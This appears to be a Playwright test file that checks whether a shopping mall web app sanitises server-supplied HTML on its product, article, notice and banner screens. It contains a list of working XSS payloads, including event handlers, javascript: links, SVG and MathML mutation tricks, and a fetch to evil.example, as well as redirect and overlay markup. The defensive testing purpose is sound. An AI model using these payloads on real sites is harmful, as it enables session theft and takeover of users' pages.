// Server HTML is shown only as sanitised markup: every screen that renders it is fed classic injection
// payloads, and nothing in them may run (no dialog, no navigation, no request to another host), while the
// harmless markup around them still shows.
import type { Page, Route } from '@playwright/test'
import { expect, signIn, test } from './fixtures'
import { allGoods } from '../standin/mall'

// What a payload does when it runs: a mark, a dialog and a request to another host.
const RUN = "top.__xss=1;alert(1);fetch('http://evil.example/ran')"
/**
 * Pairs of a label and a piece of markup; the label names the test step and its failure messages.
 * `RUN` contains no double quotes and no spaces, so it fits both quoted and unquoted attribute
 * values, and a change to it must keep that. Elements marked `data-click` are tapped by the test.
 */
const PAYLOADS: [string, string][] = [
  ['an error handler', `<img src="x" onerror="${RUN}">`],
  ['a click handler', `<p data-click onclick="${RUN}">点我</p>`],
  ['a javascript: link', `<a data-click href="javascript:${RUN}">链接</a>`],
  ['a javascript: link with a tab in the scheme', `<a data-click href="jav&#x09;ascript:${RUN}">链接</a>`],
  ['a script element', `<script>${RUN}</script>`],
  ['an SVG script', `<svg><script>${RUN}</script></svg>`],
  ['an SVG load handler', `<svg onload="${RUN}"><circle r="4"></circle></svg>`],
  ['an SVG animation', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"></animate></svg>`],
  ['an SVG javascript: link', `<svg><a data-click xlink:href="javascript:${RUN}"><text x="10" y="20">点</text></a></svg>`],
  ['a MathML javascript: link', `<math><mi data-click xlink:href="javascript:${RUN}">x</mi></math>`],
  ['an iframe srcdoc', `<iframe srcdoc="<script>${RUN}</script>"></iframe>`],
  ['an object with a javascript: address', `<object data="javascript:${RUN}"></object>`],
  ['an embed', `<embed src="javascript:${RUN}">`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=http://evil.example/">`],
  ['a base address', `<base href="http://evil.example/"><img src="relative.png" alt="">`],
  ['a form to another host', `<form action="http://evil.example/"><button data-click>提交</button></form>`],
  ['an autofocus handler', `<input autofocus onfocus="${RUN}">`],
  ['a toggle handler', `<details open ontoggle="${RUN}"><summary>s</summary></details>`],
  ['a style import', `<style>@import url("http://evil.example/x.css");</style>`],
  ['a template', `<template><img src="x" onerror="${RUN}"></template>`],
  // nested-parser tricks: markup that means one thing to the sanitiser and another once re-parsed
  ['noscript around an attribute', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['MathML and style', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`],
  ['nested forms in MathML', `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`],
  ['markup inside an attribute value', `<p title="<img src=x onerror=${RUN}>">标题</p>`],
  ['an svg in a select', `<select><template><svg><img src=x onerror="${RUN}"></svg></template></select>`],
]

// Markup that, drawn as it stands, would take the app over: a layer over every screen and its back
// control, and a link that replaces the app with another site when tapped.
const ESCAPES: [string, string][] = [
  ['a fixed layer over the whole app', '<div data-escape style="position:fixed;inset:0;z-index:99999;background:#f00">遮住</div>'],
  ['a sticky layer', '<div data-escape style="position:sticky;top:0;z-index:99999;height:2000px;margin-top:-1000px;background:#f00">粘住</div>'],
  ['a link to another site', '<a data-escape href="http://evil.example/">外站链接</a>'],
]

// Harmless markup that must still show beside each payload.
const HARMLESS = '<p data-safe>一段商品说明</p><p><b data-safe-bold>加粗</b></p><img data-safe-pic src="/__standin/files/avatar.svg" alt="图">'

/**
 * Describes one place where the app renders HTML from the server. `show` is called once per
 * payload on the same page, so it has to work repeatedly. `route` is the screen that must still be
 * showing after the payload has been tapped.
 */
interface HtmlPath {
  name: string
  route: string
  /** shows `html` on the screen */
  show(page: Page, html: string): Promise<void>
  /** where the HTML lands, a selector of the page */
  box: string
}

/**
 * Any product would do, because its description is replaced; only its id is needed for the
 * address.
 */
const goods = allGoods()[0]

/** Answers `path` with the stand-in's own answer, its data.content (or data.detail.content) replaced. */
function withContent(page: Page, path: string, html: string, inDetail = false) {
  // Only the path is compared, so the handler answers whatever the query string is. It must be
  // installed before the screen opens, or the request would already have gone out.
  return page.route(
    (u) => u.pathname === path,
    async (route: Route) => {
      const res = await route.fetch()
      const body = (await res.json()) as { data: Record<string, Record<string, unknown>> }
      // Product answers keep the text in `data.detail.content`, articles and notices in
      // `data.content`.
      if (inDetail) body.data.detail.content = html
      else (body.data as Record<string, unknown>).content = html
      await route.fulfill({ response: res, json: body })
    },
  )
}

/**
 * Opens `url` through the app's own runtime instead of a page load. Relaunching on the judge
 * screen first means that each payload starts from the same place and the target screen is opened
 * anew, so it requests its content again.
 */
const over = (page: Page, url: string) =>
  page.evaluate(async (url) => {
    // The runtime is reachable only because the test's init script creates `__appTest` before the
    // app starts; without it this line throws.
    const runtime = window.__appTest!.app!.runtime
    await runtime.reLaunch('/pages/home/judge?type=1')
    await runtime.navigateTo(url)
  }, url)

const PATHS: HtmlPath[] = [
  {
    name: 'the product description',
    route: 'pages/home/goodsDetail',
    box: '[data-route="pages/home/goodsDetail"] [data-content]',
    async show(page, html) {
      await withContent(page, '/api/goods/details', html, true)
      await over(page, `/pages/home/goodsDetail?id=${goods.goods_id}`)
    },
  },
  {
    name: 'the points product description',
    route: 'pages/home/jifenGoodsDetail',
    box: '[data-route="pages/home/jifenGoodsDetail"] [data-content]',
    async show(page, html) {
      await withContent(page, '/api/goods/integraDetails', html, true)
      await over(page, '/pages/home/jifenGoodsDetail?id=201')
    },
  },
  {
    name: 'the voucher rules',
    route: 'pages/mine/topUp',
    box: '[data-help-popup] .help__body',
    async show(page, html) {
      await withContent(page, '/api/articles/detail', html)
      await over(page, '/pages/mine/topUp')
      // The rules stay hidden until the help control is tapped, and `box` points into that popup.
      await page.locator('[data-route="pages/mine/topUp"] [data-help]').click()
    },
  },
  ...['richText1', 'richText2'].map((name) => ({
    name: `the article page ${name}`,
    route: `pages/other/${name}`,
    box: `[data-route="pages/other/${name}"] .article`,
    async show(page: Page, html: string) {
      await withContent(page, '/api/articles/detail', html)
      await over(page, `/pages/other/${name}?title=${encodeURIComponent('关于我们')}&id=2`)
    },
  })),
  {
    name: 'the announcement page',
    route: 'pages/other/richText',
    box: '[data-route="pages/other/richText"] .article',
    async show(page, html) {
      await withContent(page, '/api/notice/detail', html)
      await over(page, `/pages/other/richText?title=${encodeURIComponent('公告')}&id=1`)
    },
  },
  ...[
    ['the notice', 'pages/mine/newDetails', '/api/msg/detail', 101],
    ['the help article', 'pages/mine/newDetails1', '/api/msg/detail1', 201],
  ].map(([name, route, api, id]) => ({
    name: String(name),
    route: String(route),
    box: `[data-route="${route}"] [data-detail]`,
    async show(page: Page, html: string) {
      await withContent(page, String(api), html)
      await over(page, `/${route}?id=${id}`)
    },
  })),
  {
    name: 'a banner article',
    route: 'pages/other/richText1',
    box: '[data-route="pages/other/richText1"] .article',
    async show(page, html) {
      await page.route(
        (u) => u.pathname === '/api/index/index',
        (route) => route.fulfill({ json: { code: 1, msg: '', data: { banner: { items: [{ id: 9, url_img: '/__standin/files/avatar.svg', type: 3, key_word: '', content: html }] } } } }),
      )
      // no coupon offer over the banner
      await page.route(
        (u) => u.pathname === '/api/coupon/popup',
        (route) => route.fulfill({ json: { code: 1, msg: '', data: { data: [] } } }),
      )
      await page.evaluate(() => window.__appTest!.app!.runtime.reLaunch('/pages/tabbar/home'))
      await page.locator('[data-route="pages/tabbar/home"] [data-banner="0"]').click()
    },
  },
]

/**
 * The mark is optional: it stays undefined until a payload sets it, and the test checks for
 * exactly that.
 */
declare global {
  interface Window {
    __xss?: number
  }
}

// Lets the tests of this file run at the same time in separate workers, so none may rely on what
// another has done.
test.describe.configure({ mode: 'parallel' })

for (const path of PATHS) {
  test(`${path.name}: no injected script runs, harmless markup still shows`, async ({ page, context, baseURL }) => {
    // One test works through every payload, with a fresh screen and several waits for each, which
    // calls for a longer limit.
    test.setTimeout(60_000)
    // Both lists are filled by the listeners below and are never emptied between steps. Since each
    // step requires them to be empty, an entry is reported under the payload that was showing when
    // it arrived.
    const dialogs: string[] = []
    const foreign: string[] = []
    // With a listener attached, Playwright leaves closing the dialog to it. An `alert` left open
    // would block the page and stall the test.
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    // Listening on the context rather than the page also catches requests made by a window that a
    // payload opens. Addresses starting with `data:` or `about:` do not go to a host and are let
    // through.
    context.on('request', (r) => {
      if (!r.url().startsWith(baseURL!) && !r.url().startsWith('data:') && !r.url().startsWith('about:')) foreign.push(r.url())
    })
    // The test's own page already exists at this point, so only additional windows are recorded.
    context.on('page', (p) => foreign.push(`a new window: ${p.url()}`))
    await signIn(page)
    // Runs before the page's scripts on every load, so it must be registered before the `goto`
    // below.
    await page.addInitScript(() => {
      window.__appTest = {}
    })
    await page.goto('/pages/home/judge?type=1')
    await expect(page.locator('[data-route]')).toHaveAttribute('data-route', 'pages/home/judge')

    for (const [name, payload] of PAYLOADS) {
      await test.step(name, async () => {
        // Removes the previous payload's handlers, which would otherwise pile up on the same path.
        // Errors from handlers still at work are ignored, since their screen is being left anyway.
        await page.unrouteAll({ behavior: 'ignoreErrors' })
        await path.show(page, HARMLESS + payload + '<p data-after>之后的段落</p>')
        const box = page.locator(path.box)
        // This wait also makes sure that the HTML has been rendered before anything is tapped or
        // checked for side effects.
        await expect(box.locator('[data-safe]'), `${name}: the paragraph`).toHaveText('一段商品说明')
        await expect(box.locator('[data-safe-bold]'), `${name}: the bold text`).toHaveText('加粗')
        await expect(box.locator('[data-safe-pic]'), `${name}: the picture`).toHaveAttribute('src', '/__standin/files/avatar.svg')
        // what a member could tap
        for (const el of await box.locator('a, [data-click], [onclick]').all()) await el.click({ timeout: 1000 }).catch(() => undefined)
        // pictures have loaded or failed, so their handlers would have run
        await page.waitForFunction((sel) => [...document.querySelectorAll<HTMLImageElement>(`${sel} img`)].every((i) => i.complete), path.box)
        // The promise resolves in the second animation frame from now, which gives handlers set
        // off by rendering or tapping time to run before the checks.
        await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))))
        // The payloads write to `top`, so a script running inside an embedded frame would also
        // leave its mark on this window.
        expect(await page.evaluate(() => window.__xss), `${name}: a script ran`).toBeUndefined()
        expect(dialogs, `${name}: a dialog opened`).toEqual([])
        expect(foreign, `${name}: a request left the app`).toEqual([])
        await expect(page.locator('[data-route]'), `${name}: the screen was left`).toHaveAttribute('data-route', path.route)
        // The origin is compared, not the full address, because the app's own path differs from
        // screen to screen.
        expect(new URL(page.url()).origin, `${name}: the page was left`).toBe(new URL(baseURL!).origin)
      })
    }
  })
}

for (const path of PATHS) {
  test(`${path.name}: what it draws stays in its box and its links lead nowhere`, async ({ page, context, baseURL }) => {
    test.setTimeout(60_000)
    const foreign: string[] = []
    context.on('request', (r) => {
      if (!r.url().startsWith(baseURL!) && !r.url().startsWith('data:') && !r.url().startsWith('about:')) foreign.push(r.url())
    })
    context.on('page', (p) => foreign.push(`a new window: ${p.url()}`))
    await signIn(page)
    await page.addInitScript(() => {
      window.__appTest = {}
    })
    await page.goto('/pages/home/judge?type=1')
    await expect(page.locator('[data-route]')).toHaveAttribute('data-route', 'pages/home/judge')

    for (const [name, payload] of ESCAPES) {
      await test.step(name, async () => {
        await page.unrouteAll({ behavior: 'ignoreErrors' })
        await path.show(page, HARMLESS + payload + '<p data-after>之后的段落</p>')
        const box = page.locator(path.box)
        const escape = box.locator('[data-escape]')
        await expect(box.locator('[data-after]'), `${name}: the markup after it`).toHaveText('之后的段落')
        await expect(escape).toHaveCount(1)

        // nothing of it is painted over the screen's back control, outside its box
        const back = (await page.locator('[data-route] .rt-bar__back').boundingBox())!
        const onBack = await page.evaluate(
          ([x, y]) => !!document.elementFromPoint(x, y)?.closest('[data-escape]'),
          [back.x + back.width / 2, back.y + back.height / 2],
        )
        expect(onBack, `${name}: it covers the back control`).toBe(false)

        await escape.click({ force: true })
        await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))))
        expect(foreign, `${name}: a request left the app`).toEqual([])
        await expect(page.locator('[data-route]'), `${name}: the screen was left`).toHaveAttribute('data-route', path.route)
        expect(new URL(page.url()).origin, `${name}: the app was replaced`).toBe(new URL(baseURL!).origin)
      })
    }
  })
}
